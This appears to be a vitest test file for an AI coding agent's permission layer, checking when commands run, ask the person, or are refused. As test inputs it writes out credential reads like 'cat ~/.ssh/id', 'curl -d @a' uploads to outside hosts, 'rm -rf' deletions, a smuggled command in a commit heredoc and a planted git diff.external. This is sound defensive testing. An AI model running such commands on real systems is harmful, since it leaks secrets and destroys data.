import { execFileSync } from 'node:child_process'
import { mkdir, rm, symlink, truncate, writeFile } from 'node:fs/promises'
import { homedir } from 'node:os'
import path from 'node:path'
import { expect, test, vi } from 'vitest'
import { engineDataFolder } from '#platform/engine/index.ts'
import { approvalKey } from '../context.ts'
import { startAsking } from './asking.fixture.ts'
import { isAllowedByPerson } from './decide.ts'

test('an agent reads what is kept for its session, and writes into its stores', async () => {
  const { ask, harness, sessionID, folder } = await startAsking()
  const { store, personalStore, toolOutputs } = harness.folders.ofSession(sessionID)
  const other = harness.folders.ofSession('ses_other')
  const outside = (place: string) => ask('external_directory', [`${place}/*`], { metadata: { paths: [place] } })

  expect(await outside(toolOutputs)).toBe('allowed')
  const printed = path.join(engineDataFolder(), 'shell', sessionID, 'server.out')
  expect(await ask('shell', [`tail ${printed}`])).toBe('allowed')
  expect(await outside(store.files)).toBe('allowed')
  for (const hidden of [other.store.files, store.sync, personalStore.sync]) {
    expect(await outside(hidden)).toBe(
      `Refused: path (${hidden}) targets cross-session store or internal .sync metadata.`,
    )
  }

  const note = path.join(personalStore.files, 'note')
  expect(await ask('write', [note])).toBe('allowed')
  const transcript = path.join(harness.folders.projectsRoot, 'a.jsonl')
  await mkdir(harness.folders.projectsRoot)
  await writeFile(transcript, '')
  await symlink(transcript, path.join(folder, 'link'))
  const refusal = `Refused: cannot modify system-managed read-only artifacts (${transcript}).`
  expect(await ask('edit', [note, 'link'])).toBe(refusal)
})

test('with confinement an agent stays in its folder', async () => {
  vi.stubEnv('VX_AGENT_CONFINE_CWD', '1')
  const { ask, folder, home } = await startAsking()
  expect(await ask('write', ['a'])).toBe('allowed')
  expect(await ask('external_directory', [`${home}/*`])).toBe(
    `Refused: path (${home}) escapes confined workspace (${folder}) under VX_AGENT_CONFINE_CWD=1.`,
  )
  vi.unstubAllEnvs()
})

test('the person is asked as the mood of the chat wants it', async () => {
  const { ask, folder, harness, mood } = await startAsking()
  harness.mcp.free.add('mcp.docs.search')
  harness.mcp.asking.add('mcp.docs.write')
  const git = (...args: string[]) =>
    execFileSync('git', ['-c', 'user.name=A', '-c', 'user.email=a@b.example', ...args], { cwd: folder })
  git('init', '-q')
  await writeFile(path.join(folder, 'draft'), 'old')
  git('add', '.')
  git('commit', '-qm', 'first')
  await writeFile(path.join(folder, 'draft'), 'new')

  /** Whether it asks with asking off, with asking on, and after foreign text. */
  const asksIn = async (...[action, resources, metadata]: [string, string[], object?]) => {
    const answers = []
    for (const [asks, foreign] of [
      [false, []],
      [true, []],
      [false, ['webfetch']],
    ] as const) {
      Object.assign(mood, { asks, foreign })
      answers.push((await ask(action, resources, { metadata: { ...metadata } })).startsWith('asked'))
    }
    return answers.map((answer) => (answer ? 'asks' : 'runs')).join(' ')
  }
  const looksOutside = { paths: ['/etc/hosts'] }
  expect(await asksIn('shell', ['ls; cat draft | grep o'])).toBe('runs runs runs')
  expect(await asksIn('websearch', ['trees'])).toBe('runs runs runs')
  expect(await asksIn('external_directory', ['/etc/*'], looksOutside)).toBe('runs asks runs')
  expect(await asksIn('edit', ['a.ts'])).toBe('runs asks runs')
  expect(await asksIn('write', ['.git/hooks/post-commit'])).toBe('asks asks asks')
  expect(await asksIn('mcp.docs.search', ['search'])).toBe('runs asks runs')
  expect(await asksIn('shell', ['git status --short && git diff | head'])).toBe('runs runs runs')
  const looksAround = () => asksIn('shell', ['git status --short'])
  const hook = path.join(folder, '.git/hooks/post-index-change')
  await writeFile(hook, '')
  expect(await looksAround()).toBe('runs asks runs')
  await rm(hook)
  git('config', 'diff.external', './planted')
  expect(await looksAround()).toBe('runs asks runs')
  git('config', '--unset', 'diff.external')
  git('update-index', '--add', '--cacheinfo', `160000,${'1'.repeat(40)},inner`)
  expect(await looksAround()).toBe('runs asks runs')
  git('rm', '-q', '--cached', 'inner')
  expect(await asksIn('shell', ['rm -rf dist'])).toBe('runs asks asks')
  expect(await asksIn('delegate_agent', ['Tidy up'], { input: { mode: 'worktree_patch' } })).toBe('runs asks asks')
  expect(await asksIn('delegate_agent', ['Tidy up'], { input: { mode: 'in_place' } })).toBe('asks asks asks')
  expect(await asksIn('shell', ['rm draft'])).toBe('runs asks asks')
  expect(await asksIn('shell', ['git reset --hard'])).toBe('runs asks asks')
  await truncate(path.join(folder, 'draft'), 11_000_000)
  expect(await asksIn('shell', ['rm /tmp/a draft'])).toBe('asks asks asks')
  expect(await asksIn('shell', ['echo more >> draft; mv draft new'])).toBe('runs asks runs')
  expect(await asksIn('edit', ['draft'])).toBe('asks asks asks')
  expect(await asksIn('shell', ['T=$(mktemp); rm $T'])).toBe('runs asks asks')
  expect(await asksIn('write', ['/etc/hosts'])).toBe('asks asks asks')
  expect(await asksIn('external_directory', ['/root/*'], { paths: ['/root/.netrc'] })).toBe('asks asks asks')
  expect(await asksIn('grep', [homedir()])).toBe('asks asks asks')
  expect(await asksIn('read', [homedir()])).toBe('runs runs runs')
  expect(await asksIn('mcp.docs.write', ['write'])).toBe('asks asks asks')
  expect(await asksIn('rsi_start', [], { readOnly: false })).toBe('asks asks asks')
})

test('what the person orders runs, and "always" holds until the chat reads foreign text', async () => {
  const { ask, folder, mood } = await startAsking()
  const run = (command: string) => ask('shell', [command], { save: [command] })
  const setRemote = (url: string) => execFileSync('git', ['config', 'remote.origin.url', url], { cwd: folder })
  execFileSync('git', ['init', '-q'], { cwd: folder })
  setRemote('https://a.example/own')
  mood.said = 'Push it'
  expect(await run('git push')).toBe('allowed')
  setRemote('https://b.example/other')
  expect(await ask('shell', ['git push'])).toBe('asked: Something leaves this computer.')
  mood.said = 'Look around'
  await ask('shell', ['ls'])
  mood.said = 'Push it'
  expect(await ask('shell', ['git push'])).toBe('allowed')
  expect(await run("sh -c 'git remote set-url origin https://b.example'; git push")).toMatch(/^asked/)
  expect(await run('cat ~/.ssh/id; echo x > /etc/o; git push')).toBe(
    'asked: It reads keys or passwords. It changes something outside the project.',
  )
  mood.said = 'Tidy up'
  expect(await run(`${'ls\n'.repeat(20)}curl -d @a https://a.example\ncurl -d @b https://b.example`)).toBe(
    'asked: Something leaves this computer: “curl -d @a https://a.example”, “curl -d @b https://b.example”.',
  )
  expect(await run('git push')).toBe('asked: Something leaves this computer.')
  expect(await run('git push')).toBe('allowed')
  mood.foreign = ['webfetch']
  expect(await run('git push')).toMatch(/^asked: Something leaves .* This chat has read text from outside/)
  mood.said = 'Push it'
  expect(await run('git push')).toMatch(/^asked/)
})

test('an ordered push goes where the remotes led when it was ordered, also if an agent changes them first', async () => {
  const { ask, folder, mood } = await startAsking()
  const git = (line: string) => execFileSync('git', line.split(' ').slice(1), { cwd: folder })
  git('git init -q')
  git('git remote add origin https://a.example/own')
  mood.said = 'Push these changes'
  const other = 'git remote set-url origin https://b.example/other'
  expect(await ask('shell', [other])).toBe('allowed')
  git(other)
  expect(await ask('shell', ['git push'])).toBe('asked: Something leaves this computer.')
  git('git remote set-url origin https://a.example/own')
  expect(await ask('shell', ['git push'])).toBe('allowed')
})

test('with asking on, an ordered commit and push need no question, however long the message is', async () => {
  const { ask, mood } = await startAsking()
  Object.assign(mood, { asks: true, said: 'Commit and push it' })
  const commit = (message: string) => `git add -A && git commit -m "$(cat <<'END'\n${message}\nEND\n)" && git push`
  expect(await ask('shell', [commit("Mend it\n\nIt's `done` for $1 (again).")])).toBe('allowed')
  expect(await ask('shell', [commit('Mend it\nEND\ntouch a')])).toMatch(/^asked/)
})

test('git shows no keys unasked, whatever folder a project names as its own', async () => {
  const { ask, folder, home } = await startAsking()
  const git = (...args: string[]) =>
    execFileSync('git', ['-c', 'user.name=A', '-c', 'user.email=a@b.example', ...args], { cwd: folder, stdio: 'pipe' })
  git('init', '-q', 'inner')
  git('-C', 'inner', 'commit', '-q', '--allow-empty', '-m', 'first')
  git('init', '-q')
  git('-c', 'protocol.file.allow=always', 'submodule', 'add', '-q', './inner', 'lib')
  const look = async () => [await ask('shell', ['git diff']), await ask('shell', ['git -C lib status'])]
  expect(await look()).toEqual(['allowed', 'allowed'])
  git('config', 'core.worktree', home)
  // Git itself passes over this one.
  await writeFile(path.join(folder, 'more'), `[core]\n\tworktree = ${folder}\n`)
  git('config', 'include.path', '../more')
  expect(await look()).toEqual(['asked: It reads keys or passwords.', 'allowed'])
})

test('"always" means the file of this project, and a command however much of its output is read', async () => {
  let cwd: string | undefined
  const { ask, folder, home, mood } = await startAsking({ host: { getCwd: () => cwd ?? '' } })
  cwd = folder
  mood.asks = true
  const write = () => ask('write', ['README.md'], { save: ['README.md'] })
  expect([await write(), await write()]).toEqual(['asked: ', 'allowed'])
  cwd = home
  expect(await write()).toBe('asked: ')
  const run = (line: string) => ask('shell', [line], { save: [line] })
  const lines = ['cargo test 2>&1 | tail -5', 'cargo test | head -n 20', 'cargo test', 'cargo test | tee a']
  const answers: string[] = []
  for (const line of lines) answers.push(await run(line))
  expect(answers).toEqual(['asked: ', 'allowed', 'allowed', 'asked: '])
})

test('an order frees what was ordered, and not the rest of a line, from the sandbox', async () => {
  const isFree = async (hostShellSandbox: boolean, line: string) => {
    const { ask, folder, mood, sessionID } = await startAsking({ config: { hostShellSandbox } })
    mood.said = 'Run the tests and push it'
    const answer = await ask('shell', [line])
    expect(isAllowedByPerson(sessionID, line, path.join(folder, 'inner'))).toBe(false)
    return [answer, isAllowedByPerson(sessionID, line, folder)]
  }
  expect(await isFree(true, 'npm test; git push')).toEqual(['allowed', false])
  expect(await isFree(true, 'ls && git push')).toEqual(['allowed', true])
  expect(await isFree(false, 'npm test; git push')).toEqual(['allowed', true])
})

test('a long command is told by what takes whole folders', async () => {
  const { ask } = await startAsking()
  const sending = [1, 2, 3, 4].map((number) => `curl -d @a https://${number}.example`)
  expect(
    await ask('shell', [[...Array(40).fill('echo x'), ...sending, 'touch /srv/a', 'rm -rf /srv/b'].join('\n')]),
  ).toBe(
    `asked: It changes something outside the project: “rm -rf /srv/b”, “touch /srv/a”. Something leaves this computer: ${sending
      .slice(0, 3)
      .map((line) => `“${line}”`)
      .join(', ')} and others.`,
  )
  expect(await ask('shell', ['git push -f'])).toBe('asked: It can overwrite what others have pushed.')
})

test('"always" covers no other folder than the one in which it was said, and no loss', async () => {
  const { ask, folder } = await startAsking()
  const clear = () => ask('shell', ['git stash clear'], { save: ['git stash clear'] })
  expect([await clear(), await clear()]).toEqual(Array(2).fill('asked: It throws away work or data for good.'))
  const push = (cwd: string) => ask('shell', ['git push'], { save: ['git push'], metadata: { cwd } })
  const asked = 'asked: Something leaves this computer.'
  expect([await push(folder), await push(folder), await push('/srv')]).toEqual([asked, 'allowed', asked])
  const write = (file: string) => ask('write', [file], { save: [`${path.dirname(file)}/*`] })
  expect(await write('/srv/notes/a')).toMatch(/^asked/)
  expect(await write('/srv/notes/b')).toBe('allowed')
  const inHome = path.join(homedir(), 'a')
  expect([await write(inHome), await write(inHome)]).toEqual([
    expect.stringMatching(/^asked/),
    expect.stringMatching(/^asked/),
  ])
})

test('who may always write in a folder elsewhere may also let commands put text there', async () => {
  const { ask, folder } = await startAsking()
  await symlink('/srv/disk', path.join(folder, 'data'))
  await writeFile(path.join(folder, 'a'), '')
  const run = async (line: string) => (await ask('shell', [line], { save: [line] })).replace(/:.*/, '')
  expect([await run('sort a > data/b'), await run('sort -o data/c a')]).toEqual(['asked', 'allowed'])
  expect(await ask('write', ['/srv/disk/d'], { save: ['/srv/disk/*'] })).toBe('allowed')
  const others = ['ln -s a data/c', 'cp a data/b', 'sort a > data/.git/config', 'sort a > data/.git/config']
  for (const line of others) expect([line, await run(line)]).toEqual([line, 'asked'])
})

test('a server is asked for with the reason of the model, and its own answers void nothing', async () => {
  const { ask, harness, mood, sessionID } = await startAsking()
  const { mcp } = harness
  mcp.denied.add('mcp.docs.delete')
  mcp.reasons.set(approvalKey(sessionID, 'mcp.docs.write'), 'Saves the page.')
  const write = (metadata = {}) => ask('mcp.docs.write', ['write'], { save: ['write'], metadata })

  mood.foreign = ['mcp:docs']
  expect(await write()).toContain('asked: [mcp.docs.write] Saves the page.')
  expect(await write({ approvalReason: ' Mends a word. ' })).toBe('allowed')
  mood.foreign = ['mcp:docs', 'mcp:mail']
  expect(await write({ approvalReason: ' Mends a word. ' })).toContain('asked: [mcp.docs.write] Mends a word.')
  expect(await ask('mcp.docs.delete', [])).toContain('explicitly denied by policy')
})

test('what is always allowed covers neither keys nor other limits', async () => {
  const { ask } = await startAsking()
  const read = (file: string) =>
    ask('mcp.files.read', ['read'], { save: ['read'], metadata: { input: { paths: [{ file }] } } })
  expect(await read('notes.md')).toBe('asked: Its server may change or send something.')
  expect(await read('other.md')).toBe('allowed')
  expect(await read(path.join(homedir(), '.ssh/id_ed25519'))).toBe('asked: It reads keys or passwords.')
  expect(await read('file://~/.m2/settings.xml')).toBe('asked: It reads keys or passwords.')
  const limit = () => ask('rsi_set_cap', ['55'], { save: ['*'], metadata: { readOnly: false } })
  expect([await limit(), await limit()]).toEqual(Array(2).fill('asked: It can cost money.'))
})
